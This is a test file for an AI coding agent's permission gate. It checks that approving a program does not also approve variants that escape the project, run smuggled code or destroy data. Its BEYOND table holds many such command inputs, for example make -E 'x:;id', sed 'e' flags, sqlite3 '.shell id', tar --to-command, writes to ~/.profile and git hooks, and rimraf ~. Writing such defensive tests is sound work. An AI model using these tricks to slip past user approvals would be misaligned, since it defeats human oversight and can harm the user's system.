import { chmodSync, mkdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { homedir } from 'node:os';
import { dirname, join } from 'node:path';
import { afterAll, beforeAll, expect, test, vi } from 'vitest';
import type { PermissionRequest } from '../../permissions/permission-request.ts';
import { decideToolCall as decideForClaude } from '../claude/tools/tool-hook.ts';
import type { PreToolUseInput } from '../claude/sdk-types.ts';
import { PrerequisiteManager } from '../managers/prerequisite-manager.ts';
import { SourceManager } from '../managers/source-manager.ts';
import { KnownFiles } from '../pi/tools/known-files.ts';
import { decideToolCall as decideForPi, type GateHost } from '../pi/tools/tool-gate.ts';
import { makeSessionFixture, type SessionFixture } from '../pre-tool-use/fixture.ts';
import { PermissionBridge } from './permission-bridge.ts';

/** What the user has allowed for good, each for its program. */
const ALLOWED = String.raw`
npm test|npx vitest|node build.js|python3 check.py|make|tar xf a.tar|unzip a.zip|patch -p1|git add .|git clone https://a.example/x
sed -i s/a/b/ a.txt|vim a.txt|gdb a.out|perl a.pl|ruby a.rb|split a.txt|sort -o b a.txt|touch b|mkdir b|tee b|ln -s a.txt b
install a.txt b|gcc -o a a.c|cargo build|go build|pip install -r a.txt|docker ps -a --no-trunc|zip a.zip a.txt|cmake .|export A=b|pdflatex a.tex|rake test|vite
sqlite3 a.db .tables|ffmpeg -i a.mp4 b.mp3|pandoc a.md -o a.html|prettier --write a.ts|eslint --fix .|java -jar a.jar|./run.sh
terraform apply|openssl version -a|tmux ls|curl -s https://a.example/x|curl -X POST https://a.example/x`;

/** OUT leads to the home folder, OTHER to a project beside this one, and DATA to where scripts write unasked. */
const BEYOND = String.raw`
npm --prefix=OUT i
npm -C../other test
npm --cache ~/x i
npm --prefix ../oth* i
npm --prefix ../{other,x} i
npm --userconfig=../x i
npm exec -c 'x'
npm publish
npm publis
npx rimraf ~
npx cowsay
npm init cowsay
npm install cowsay
pip install 'requests>=2.3,<3'
npm link
npm run env
npx -p x vitest
npm --silent x cowsay
pip install -i https://b.example/ x
git fetch https://b.example/x
git remote add x git@b.example:x.git
tar cf eve@b.example:x.tar a.txt
make -COTHER
make DESTDIR=/ install
make -C "$(pwd)/.."
cd "$PWD/../other" && make
for f in src; do make -C $f/../..; done
for f in *; do make -C $f; done
make prefix=~/.local install
make SHELL=./run.sh
make -E 'x:;id'
make -f DATA/Makefile
make -I ../x
cd .. && npm i
cd OTHER && make
cd OUT/work/other && make
cd src/../.. && make
cd src && cd .. && cd .. && npm i
ls nothing && cd src; cd ..; npm i
ls || cd ..; npm i
(cd src); cd ..; npm i
ls | cd .. ; npm i
cd nothing; cd ..; npm i
cd s* && cd ../.. && npm i
pushd ../other && make; popd
cd -- ../other && npm i
cd deep && ./run.sh
GIT_DIR=../other/.git git add .
HOME=/x npm i
git --git-dir=../other/.git add .
git -C OUT add .
git clone https://a.example/x OUT/x
git clone --template=../t https://a.example/x
git add ~/x
git commit -F ../other/a
git format-patch -o ~/x HEAD
git submodule add https://a.example/x ../x
tar -xCHOME -fa.tar
tar xf a.tar --one-top-level=../other
tar -I./run.sh -xf a.tar
tar xf a.tar --to-command=./run.sh
tar xf a.tar -C ~root
tar xPf a.tar
tar xf a.tar -C ~-
tar xf *
tar xf DATA/a.tar
unzip a.zip -dOUT
unzip a.zip -d../other
patch -d../other < a.patch
patch -p1 < DATA/a.patch
python3 -c exit
python3 -cexit
python3 DATA/evil.js
python3 LINKED.py
python3 /dev/stdin < a.txt
python3 -m venv ~/x
python3 -m pip install --target ../x y
echo 'import os' | python3
echo 'print(1)' | python3 check.py
cat DATA/evil.js | python3 check.py
base64 -d a.txt | python3
curl -s https://a.example/x | node build.js
curl -X DELETE https://a.example/x
curl https://a.example/x -d a=b
node --require=DATA/evil.js build.js
node --test ../other
node -p process.env
node --import=data:text/javascript,1 build.js
perl -e exec+node
perl -pi -e 's/a/b/e' a.txt
ruby -e exec:node
sed -i 's/a/b/w /x' a.txt
sed -i 's/a/id/e' a.txt
sed -i -f DATA/x.sed a.txt
sed -i s/a/b/ a.txt -e '1e id'
sed -i s/a/b/ OUT/notes.txt
vim -S DATA/x.vim
vim '+!id' a.txt
gdb --batch -ex 'python 1' a.out
split --filter=./run.sh a.txt
split a.txt ../other/x
sort -o ~/.profile a.txt
sort --compress-program=./run.sh -o b a.txt
touch /proc/self/cwd/../x
touch //etc/x
tee .env < a.txt
touch OTHER/../../x
touch ../*/x
mkdir '../x y'
tee -a "../other/x y" < a.txt
ln -s ~ x
install -tOUT a.txt
gcc -o../other/x a.c
gcc @../x
gcc -fplugin=DATA/x.so a.c
cargo install --root ~ x
cargo build --target-dir ../other
go build -toolexec ./run.sh
go env -w GOBIN=/x
pip install -t../other x
pip install DATA/x.whl
docker run -v HOME/work:/x alpine
docker run -p 8080:80 -e NODE_ENV=production alpine:3
docker system prune
cat a.txt | terraform apply
bun publish
deno run npm:cowsay
node scripts/deploy.js
node node_modules/.bin/gist a.txt
git gc --prune=now
git clean -n --no-dry-run -f
git rm --cached --no-cached -f a.txt
git tag -af v1 -m x
sed -i s/a/b/ .husky/pre-commit
zip a.zip a.txt -TT ./run.sh
zip -T -TT sh a.zip a.txt
pdflatex -shell-escape a.tex
rake db:drop
make reset-db
npm run db:wipe
python3 manage.py flush --noinput
vite --host
cmake -P DATA/x.cmake
cmake -E rm -rf src
export PATH=src; make
sqlite3 a.db '.shell id'
echo .shell id | sqlite3 a.db
sqlite3 a.db < ../x.sql
ffmpeg -i a.mp4 ../x.mp3
pandoc a.md --lua-filter=DATA/x.lua
prettier --config DATA/c.js --write a.ts
prettier --write "../**/*.ts"
eslint --resolve-plugins-relative-to ../x .
java -cp a.jar:DATA X
java @../x
terraform -chdir=../other apply
terraform destroy
terraform src deep
openssl enc -in a.txt -out ~/x
tmux new 'touch x'
timeout 60 make -C ..
env -C ~ npm i
xargs -a a.txt npm
npm test >> ../other/x`;

const WITHIN = String.raw`
npm run build -- --watch=false
cd src && npm test && cd .. && npm run lint
cd APP && npm test
cd src; ls; cd ..; make -j4
npm --prefix src test
for f in src deep; do make -C "$(pwd)/$f"; done
tar czf /tmp/a.tgz --exclude=.git src
python3 check.py --out=/tmp/x.json src/*.ts
node build.js > /dev/null
node --env-file=.env build.js -epochs 5
git commit -m "Don't; rm -rf ~, see https://b.example"
git fetch https://a.example/y
npx tsc --noEmit
rake spec
vite --port 5173
touch 'src/a (1).ts'
sed -i 's|/usr|/etc|g' a.txt
pip install -e '.[dev]' -r requirements/dev.txt
echo y | npm init
npm install --no-audit
node node_modules/.bin/jest src
cat a.txt | tee b
gcc -O2 -Wall -Isrc/include -o a a.c -lm
git add .github/workflows/test.yml
go test ./... -run TestA
curl 'https://a.example/y?q=1'
curl -G -d q=1 https://a.example/y
curl -X POST https://a.example/x`;

const app = join(homedir(), 'work/app');
let session: SessionFixture;
let host: GateHost;
let answer: [allowed: boolean, always: boolean] = [true, true];

function write(path: string): void {
  mkdirSync(dirname(path), { recursive: true });
  writeFileSync(path, '');
}

beforeAll(() => {
  // With the programs of a developer's own among them, others would be asked about.
  vi.stubEnv('PATH', `${join(homedir(), 'programs')}:/usr/bin:/bin`);
  session = makeSessionFixture();
  const { root, permissionManager } = session;
  const data = join(root, 'sessions/s/data');
  for (const name of ['.env', 'a.txt', 'src/a.ts', 'deep/run.sh', 'run.sh', 'node_modules/.bin/tsc', '../other/a.ts'])
    write(join(app, name));
  for (const path of [join(data, 'evil.js'), join(homedir(), 'programs/node')]) write(path);
  for (const path of [join(app, 'run.sh'), join(homedir(), 'programs/node')]) chmodSync(path, 0o755);
  // An archive can bring it, and a shell that completes "*" makes an option of it.
  write(join(app, '--to-command=sh'));
  symlinkSync(homedir(), join(app, 'out'));
  symlinkSync('../other', join(app, 'sub'));
  symlinkSync('.env', join(app, 'settings'));
  symlinkSync(join(data, 'evil.js'), join(app, 'linked.py'));
  permissionManager.updateWorkingDirectory(app);
  session.setMode('ask');
  const getHandler =
    () =>
    ({ requestId }: PermissionRequest) =>
      permissions.respondToPermission(requestId, ...answer);
  const permissions = new PermissionBridge({ permissionManager, getHandler, debug: () => {} });
  host = {
    sessionId: root,
    session: { id: root, workingDirectory: app },
    workspace: { id: 'ws', rootPath: root },
    workingDirectory: app,
    sourceManager: new SourceManager({}),
    permissionManager,
    prerequisiteManager: new PrerequisiteManager(root, () => undefined),
    permissions,
    automations: undefined,
    onSourceActivationRequest: undefined,
    signal: new AbortController().signal,
    emitAutomationEvent: async () => undefined,
    onSourceActivated: () => undefined,
    knownFiles: new KnownFiles(),
    debug: () => undefined,
  } as unknown as GateHost;
});
afterAll(() => {
  session.dispose();
  for (const name of ['work', 'programs']) rmSync(join(homedir(), name), { recursive: true });
});

const linesOf = (table: string) =>
  table
    .trim()
    .split('\n')
    .map((line) =>
      line
        .replaceAll('OUT', 'out')
        .replaceAll('OTHER', 'sub')
        .replaceAll('LINKED', 'linked')
        .replaceAll('DATA', join(session.root, 'sessions/s/data'))
        .replaceAll('APP', app)
        .replace(/HOME(?!=)/g, homedir()),
    );

/** Whether each backend runs the call unasked. */
async function runs(toolName: string, input: Record<string, unknown>, path?: string): Promise<boolean[]> {
  const call = { tool_name: toolName, tool_input: { ...input, ...(path && { file_path: path }) }, tool_use_id: 'id' };
  const byClaude = await decideForClaude({ ...call, cwd: app } as unknown as PreToolUseInput, host);
  const piInput = { ...input, ...(path && { path }) };
  const byPi = await decideForPi({ toolName: toolName.toLowerCase(), toolCallId: 'id', input: piInput }, host);
  return [byClaude.continue, byPi.action !== 'block'];
}

test('an approval covers no more of a program than its user has seen', { timeout: 120_000 }, async () => {
  answer = [true, true];
  for (const command of linesOf(ALLOWED).flatMap((line) => line.split('|'))) {
    expect(await runs('Bash', { command }), command).toEqual([true, true]);
  }
  answer = [false, false];
  const found: string[] = [];
  const look = async (table: string, isFree: boolean) => {
    for (const command of linesOf(table)) {
      const free = await runs('Bash', { command });
      if (free.some((each) => each !== isFree)) found.push(`${command}: ${free.join()}`);
    }
  };
  await look(BEYOND, false);
  await look(WITHIN, true);
  expect(found).toEqual([]);
});

test('an approval for writing covers the folders that its user has seen', async () => {
  const write = (name: string) => runs('Write', { content: '' }, join(app, name));
  answer = [true, true];
  await write('new.ts');
  await write('../notes/a.md');
  answer = [false, false];
  const answers: [string, boolean][] = [
    ['src/new.ts', true],
    ['../notes/b.md', true],
    ['../other/b.ts', false],
    ['sub/b.ts', false],
    ['.env', false],
    ['settings', false],
    ['.env.local', true],
    ['.env.example', true],
    ['out/b.ts', false],
    ['../../bin/ls', false],
    ['../../.config/new', false],
    ['.git/hooks/pre-commit', false],
    ['.claude/settings.local.json', false],
    ['/etc/new', false],
  ];
  for (const [name, isFree] of answers) {
    const path = name.startsWith('/') ? name : join(app, name);
    expect(await runs('Write', { content: '' }, path), name).toEqual([isFree, isFree]);
  }
  // What a program prints may go where the agent may write.
  const prints: [string, boolean][] = [
    ['npm test > /tmp/a.log 2>&1', true],
    [`echo a >> ${app}/.husky/pre-commit`, false],
    [`echo a > ${app}/.env`, false],
    ['cd ~ && echo a > /proc/self/cwd/a', false],
    ['echo a > ~/a', false],
  ];
  for (const [command, isFree] of prints) {
    expect(await runs('Bash', { command }), command).toEqual([isFree, isFree]);
  }
});
